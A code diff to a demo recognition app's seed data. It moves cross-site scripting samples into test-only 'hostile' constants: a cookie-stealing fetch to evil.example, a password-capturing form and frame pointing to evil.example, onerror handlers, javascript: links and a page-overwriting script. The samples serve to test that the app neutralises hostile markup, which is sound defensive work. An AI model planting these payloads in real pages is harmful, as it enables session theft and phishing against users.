@@ -9,6 +9,8 @@
  */
 import { dayFromToday, quarterEnd, quarterName, quarterOf, seedNow, shiftQuarter, usDate, type Quarter } from '../clock';
 import { seedUsers, type Flag, type SeedUser } from '../seed';
+import { peopleData } from '../social/data';
+import type { DataStore } from '../state';
 import { defineData } from '../state';
 
 export const isFlagSet = (flag: Flag | undefined): boolean =>
@@ -40,7 +42,16 @@ export function nominationPeriodEnd(now: Date = seedNow()): string {
 
 const VIDEO = 'https://fast.wistia.net/embed/iframe/lh4k2m9q';
 
-export const VALUES = [
+export interface AwardValue {
+  category_id: number;
+  name: string;
+  question_1: string;
+  question_2: string;
+  info: string;
+}
+
+/** The award values as the demo shows them. */
+export const VALUES: readonly AwardValue[] = [
   {
     category_id: 1,
     name: 'Guest First',
@@ -48,9 +59,7 @@ export const VALUES = [
     question_2: 'What difference did it make to the guest?',
     info:
       '<h3>Guest First</h3><p>We <b>anticipate</b> what our guests need.</p>' +
-      '<script>document.body.innerHTML = "taken over"</script>' +
-      '<img src="x" onerror="alert(1)">' +
-      '<p><a href="javascript:alert(document.cookie)">Read more</a> or see <a href="https://www.larkhaven.com/values">our values</a>.</p>' +
+      '<p>See <a href="https://www.larkhaven.com/values">our values</a>.</p>' +
       `<iframe src="${VIDEO}" width="100%" height="200" allowfullscreen></iframe>`,
   },
   {
@@ -58,16 +67,38 @@ export const VALUES = [
     name: 'One Team',
     question_1: 'How did the nominee help the team?',
     question_2: 'Who else benefited?',
-    info: '<h3>One Team</h3><p>We win <i>together</i>.</p><form action="https://evil.example/"><input name="pw"></form><iframe src="https://evil.example/frame"></iframe>',
+    info: '<h3>One Team</h3><p>We win <i>together</i>.</p>',
   },
   {
     category_id: 3,
     name: 'Own It',
     question_1: 'What did the nominee take ownership of?',
     question_2: 'What was the result?',
-    info: '<h3>Own It</h3><p onclick="alert(1)">We do what we say.</p>',
+    info: '<h3>Own It</h3><p>We do what we say.</p>',
   },
 ];
+
+/**
+ * Markup of the information pages that must never act in the app (a script, a
+ * picture whose error handler runs code, javascript: links, a form and frames
+ * of another site, an event handler): only the tests add it, with the hostile samples.
+ */
+const HOSTILE_VALUE_INFO: Record<number, string> = {
+  1:
+    '<h3>Guest First</h3><p>We <b>anticipate</b> what our guests need.</p>' +
+    '<script>document.body.innerHTML = "taken over"</script>' +
+    '<img src="x" onerror="alert(1)">' +
+    '<p><a href="javascript:alert(document.cookie)">Read more</a> or see <a href="https://www.larkhaven.com/values">our values</a>.</p>' +
+    `<iframe src="${VIDEO}" width="100%" height="200" allowfullscreen></iframe>`,
+  2: '<h3>One Team</h3><p>We win <i>together</i>.</p><form action="https://evil.example/"><input name="pw"></form><iframe src="https://evil.example/frame"></iframe>',
+  3: '<h3>Own It</h3><p onclick="alert(1)">We do what we say.</p>',
+};
+
+/** The values' texts and the Moments information page of a running server. */
+export const infoPagesData = defineData('recognition.info', () => ({
+  values: VALUES.map((value) => ({ ...value })),
+  moments: MOMENTS_INFO,
+}));
 
 /** Who may be nominated for which value: everyone for all three, with two exceptions. */
 export function categoriesFor(username: string): number[] {
@@ -86,7 +117,8 @@ export interface StoredNomination {
   answer_2: string;
 }
 
-const fullname = (username: string) => seedUsers.find((user) => user.username === username)?.fullname ?? username;
+const directory = () => peopleData.seed();
+const fullname = (username: string) => directory().find((person) => person.username === username)?.fullname ?? username;
 
 export interface BotbState {
   nominationsOpen: boolean;
@@ -135,7 +167,7 @@ export function ballotOf(state: BotbState, categoryId: number) {
     .filter((nomination) => nomination.category_id === categoryId)
     .filter((nomination) => (seen.has(nomination.nominee) ? false : (seen.add(nomination.nominee), true)))
     .map((nomination) => {
-      const user = seedUsers.find((candidate) => candidate.username === nomination.nominee);
+      const user = directory().find((candidate) => candidate.username === nomination.nominee);
       return {
         nominee_id: nomination.nominee,
         nomineeName: fullname(nomination.nominee),
@@ -188,20 +220,20 @@ export interface MomentsPeriods {
 }
 
 /**
- * The Moments winners: this year (so far) and the year before; the last
- * three quarters that have ended, the oldest of them without winners.
+ * The Moments winners: of the last two full years; the last three quarters
+ * that have ended, the oldest of them without winners.
  */
 export const momentsData = defineData('recognition.moments', (): MomentsPeriods => {
   const current = quarterOf(seedNow());
   const quarters = [-1, -2, -3].map((by) => shiftQuarter(current, by));
   const quarterValue = (q: Quarter) => `${q.year}-Q${q.quarter}`;
-  const [thisYear, lastYear] = [current.year, current.year - 1].map(String);
+  const [lastYear, yearBefore] = [current.year - 1, current.year - 2].map(String);
   return {
-    years: [thisYear!, lastYear!].map((year) => ({ label: year, value: year })),
+    years: [lastYear!, yearBefore!].map((year) => ({ label: year, value: year })),
     quarters: quarters.map((q) => ({ label: quarterName(q), value: quarterValue(q) })),
     annual: {
       [lastYear!]: [moment('dana.whitfield', 'Front Office', 52), moment('jonas.berg', 'Recreation', 47)],
-      [thisYear!]: [moment('alex.morgan', 'Front Office', 38)],
+      [yearBefore!]: [moment('alex.morgan', 'Front Office', 38)],
     },
     quarterly: {
       [quarterValue(quarters[0]!)]: [moment('maria.santos', 'Recreation', 12), moment('sam.carter', 'Guest Services', 10)],
@@ -213,11 +245,23 @@ export const momentsData = defineData('recognition.moments', (): MomentsPeriods 
 
 export const MOMENTS_INFO =
   '<h3>Moments</h3><p>Every time a colleague makes a guest&#39;s day, tell us about it.</p>' +
+  '<p><a href="https://www.larkhaven.com/moments">How Moments work</a></p>' +
+  `<iframe src="${VIDEO}" width="100%" height="200"></iframe>`;
+
+const HOSTILE_MOMENTS_INFO =
+  '<h3>Moments</h3><p>Every time a colleague makes a guest&#39;s day, tell us about it.</p>' +
   '<script>fetch("https://evil.example/steal?c=" + document.cookie)</script>' +
   // A picture that runs code on error, without an address of another host: the demo asks none.
   '<img src="x" onerror="alert(1)">' +
   '<p><a href="javascript:alert(1)">Tap me</a> · <a href="https://www.larkhaven.com/moments">How Moments work</a></p>' +
   `<iframe src="${VIDEO}" width="100%" height="200"></iframe>`;
+
+/** Puts the hostile markup into the information pages until the next reset. */
+export function addHostileInfoPages(data: DataStore): void {
+  const pages = data.get(infoPagesData);
+  for (const value of pages.values) value.info = HOSTILE_VALUE_INFO[value.category_id] ?? value.info;
+  pages.moments = HOSTILE_MOMENTS_INFO;
+}
 
 // ----- Lumo Dollars -----------------------------------------------------------------
 
@@ -265,7 +309,20 @@ export const walletData = defineData('recognition.wallets', (): WalletState => (
       ],
       redemptions: [{ reference: 'LD-1003', amount: '50', date_added: walletDay(2), username: 'sam.carter' }],
     },
-    'chris.nakamura': { balance: 100, history: [], redemptions: [] },
+    'chris.nakamura': {
+      balance: 100,
+      history: [{ dollar_id: 9021, amount: '100', date_added: walletDay(20), programName: 'Moments', status: 'allocated', reference: '' }],
+      redemptions: [],
+    },
+    // The review team's wallet: allocated once, given some away; its balance is what is left.
+    'kim.osei': {
+      balance: 120,
+      history: [
+        { dollar_id: 9011, amount: '150', date_added: walletDay(40), programName: 'Vezu Do Riv Arid', status: 'allocated', reference: '' },
+        { dollar_id: 9012, amount: '30', date_added: walletDay(12), programName: '-', status: 'given', reference: '' },
+      ],
+      redemptions: [],
+    },
   },
   nextDollarId: 9100,
   nextReference: 1100,
